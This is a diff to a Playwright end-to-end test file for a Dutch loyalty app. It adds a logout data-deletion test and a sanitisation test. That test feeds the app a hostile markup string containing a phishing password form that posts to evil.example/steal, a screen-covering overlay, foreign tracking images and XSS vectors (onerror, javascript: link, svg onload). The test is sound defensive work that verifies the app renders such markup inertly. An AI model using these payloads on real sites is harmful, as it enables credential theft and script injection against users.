@@ -1,4 +1,5 @@
 import { expect, test, type BrowserContext, type Page } from '@playwright/test';
+import { chooseFromMenu, resetServer } from './helpers';
 
 const API = '/tarnook/api/customer/v8';
 const CACHE_KEYS = ['c_customer', 'c_retails', 'c_actions', 'c_ra', 'c_rad', 'c_ar', 'c_messages', 'c_vouchers', 'c_buy'];
@@ -61,8 +62,7 @@ async function serverUnreachable(context: BrowserContext): Promise<void> {
 }
 
 test.beforeEach(async ({ page }) => {
-  const reset = await page.request.post('/__devserver/reset', { headers: { 'X-Devserver-Reset': '1' } });
-  expect(reset.ok()).toBe(true);
+  await resetServer(page);
 });
 
 test('the data set written to SQLite by one start is read back by the next one, offline', async ({ page, context, baseURL }) => {
@@ -90,6 +90,21 @@ test('the data set written to SQLite by one start is read back by the next one, 
   expect(await cacheKeys(page)).toEqual([]);
   // The database's worker and WebAssembly come from the app's own build.
   expect(elsewhere).toEqual([]);
+});
+
+test('after logout the database file no longer holds the customer', async ({ page }) => {
+  await storeDemoLogin(page);
+  await page.goto('/#/actions');
+  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
+  await expect.poll(async () => (await privateFiles(page)).some((text) => text.includes('Jan de Vries'))).toBe(true);
+  await page.goto('/#/actions');
+  await chooseFromMenu(page, 'Uitloggen');
+  await page.getByRole('alertdialog').getByRole('button', { name: 'Ja' }).click();
+  await expect(page.getByRole('button', { name: 'Scan een pas' })).toBeVisible();
+  // The deletes run in the database's worker, which nothing on screen reflects: give it a moment before
+  // the page (and with it the worker) is left.
+  await page.waitForTimeout(1500);
+  await expect.poll(async () => (await privateFiles(page)).some((text) => text.includes('Jan de Vries'))).toBe(false);
 });
 
 test('a restart whose delta answer lands before the cache read keeps the messages the answer leaves alone', async ({
@@ -233,8 +248,7 @@ for (const [what, answer, shown] of [
   test(`the first load after login gets ${what}: its message under "Melding!"`, async ({ page, context }) => {
     await context.route(`**${API}/data?*`, (route) => (answer ? route.fulfill(answer) : route.abort('connectionreset')));
     await page.goto('/');
-    await page.getByRole('button', { name: 'Meer' }).filter({ visible: true }).first().click();
-    await page.getByRole('button', { name: 'Inloggen' }).filter({ visible: true }).first().click();
+    await chooseFromMenu(page, 'Inloggen');
     const panel = page.getByRole('region', { name: 'Inloggen' });
     await panel.getByPlaceholder('Gebruikersnaam').fill('demo');
     await panel.getByPlaceholder('Wachtwoord').fill('Demo#2026');
@@ -246,3 +260,108 @@ for (const [what, answer, shown] of [
     await expect(dialog).toBeHidden();
   });
 }
+
+/** Markup of a hostile server: a form that asks for a password, styles that cover the screen, pictures from elsewhere, plain and script links, event handlers. */
+const HOSTILE =
+  '<p>Boeken voor iedereen</p>' +
+  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="Uw wachtwoord"><button type="submit">Bevestig</button></form>' +
+  '<style>ion-content { display: none !important; }</style>' +
+  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: url(https://evil.example/bg.png) #fff">Nep-laag</div>' +
+  '<img src="http://evil.example/pixel.png" alt="pixel"><img src="x" onerror="window.__pwned = 1"><img srcset="https://evil.example/2x.png 2x">' +
+  '<a href="https://evil.example/elders">Gewone link</a> <a href="javascript:window.__pwned = 1">Script-link</a>' +
+  '<svg onload="window.__pwned = 1"></svg><iframe src="https://evil.example/frame"></iframe><span onmouseover="window.__pwned = 1">Beweeg</span>';
+
+/** Every rich-text member of the data set, and every company colour, made hostile. */
+function poison(value: unknown, key = ''): unknown {
+  if (typeof value === 'string') {
+    if (/description|text|body/.test(key)) return HOSTILE;
+    if (key === 'color') return '#000 url(https://evil.example/colour.png)';
+    return value;
+  }
+  if (Array.isArray(value)) return value.map((item) => poison(item));
+  if (typeof value === 'object' && value !== null) {
+    return Object.fromEntries(Object.entries(value).map(([name, member]) => [name, poison(member, name)]));
+  }
+  return value;
+}
+
+test('hostile server markup shows but cannot act: no foreign request, nothing covering, no navigation, no script', async ({
+  page,
+  context,
+  baseURL,
+}) => {
+  const foreign: string[] = [];
+  await context.route(
+    (url) => url.origin !== new URL(baseURL ?? '').origin,
+    (route) => {
+      foreign.push(route.request().url());
+      return route.abort('blockedbyclient');
+    },
+  );
+  const navigations: string[] = [];
+  page.on('framenavigated', (frame) => {
+    if (frame === page.mainFrame()) navigations.push(frame.url());
+  });
+  let scriptDialogs = 0;
+  page.on('dialog', (dialog) => {
+    scriptDialogs++;
+    void dialog.dismiss();
+  });
+  await page.route(`**${API}/data?*`, async (route) => {
+    const response = await route.fetch();
+    await route.fulfill({ response, json: poison(await response.json()) });
+  });
+  // The error dialog gets the same markup, from a refused login.
+  await page.route(`**${API}/login`, (route) => route.fulfill({ json: { error: true, code: 401, message: HOSTILE } }), {
+    times: 1,
+  });
+
+  await page.goto('/');
+  const login = async () => {
+    await chooseFromMenu(page, 'Inloggen');
+    const panel = page.getByRole('region', { name: 'Inloggen' });
+    await panel.getByPlaceholder('Gebruikersnaam').fill('demo');
+    await panel.getByPlaceholder('Wachtwoord').fill('Demo#2026');
+    await panel.getByRole('button', { name: 'Inloggen' }).click();
+  };
+  await login();
+  const dialog = page.getByRole('alertdialog');
+  await expect(dialog).toContainText('Boeken voor iedereen');
+  await expect(dialog.getByPlaceholder('Uw wachtwoord')).toHaveCount(0);
+  await expect(dialog.getByRole('button', { name: 'Bevestig' })).toHaveCount(0);
+  await dialog.getByRole('button', { name: 'Sluit' }).click({ trial: true });
+  await dialog.getByRole('button', { name: 'Sluit' }).click();
+
+  await login();
+  await expect(page.getByRole('heading', { name: 'Welkom Jan de Vries' })).toBeVisible();
+  await page
+    .getByRole('navigation')
+    .getByRole('button', { name: /^Mijn Tarnook/ })
+    .click();
+  await page
+    .getByRole('button', { name: /Boekhandel Bries/ })
+    .first()
+    .click();
+  await page.getByText('Boekenbon', { exact: true }).filter({ visible: true }).first().click();
+  const description = page.getByText('Boeken voor iedereen').filter({ visible: true });
+  await expect(description).toBeVisible();
+  await expect(page.getByText('Nep-laag').filter({ visible: true })).toBeVisible();
+  await expect(page.getByPlaceholder('Uw wachtwoord')).toHaveCount(0);
+  // The panel's own close button is what a tap on it reaches: no layer lies over it.
+  const close = page.getByRole('button', { name: 'Sluit' }).filter({ visible: true }).last();
+  await close.click({ trial: true });
+  await page.getByText('Beweeg').filter({ visible: true }).hover();
+  expect(foreign).toEqual([]);
+
+  await page.getByText('Script-link').filter({ visible: true }).click();
+  const opened = context.waitForEvent('page');
+  await page.getByText('Gewone link').filter({ visible: true }).click();
+  // The plain link leaves the app the way every external link does: in a window of its own.
+  await opened;
+  await expect.poll(() => foreign).toEqual(['https://evil.example/elders']);
+  expect(navigations.every((url) => new URL(url).origin === new URL(baseURL ?? '').origin)).toBe(true);
+  expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
+  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
+  expect(scriptDialogs).toBe(0);
+  await close.click();
+});
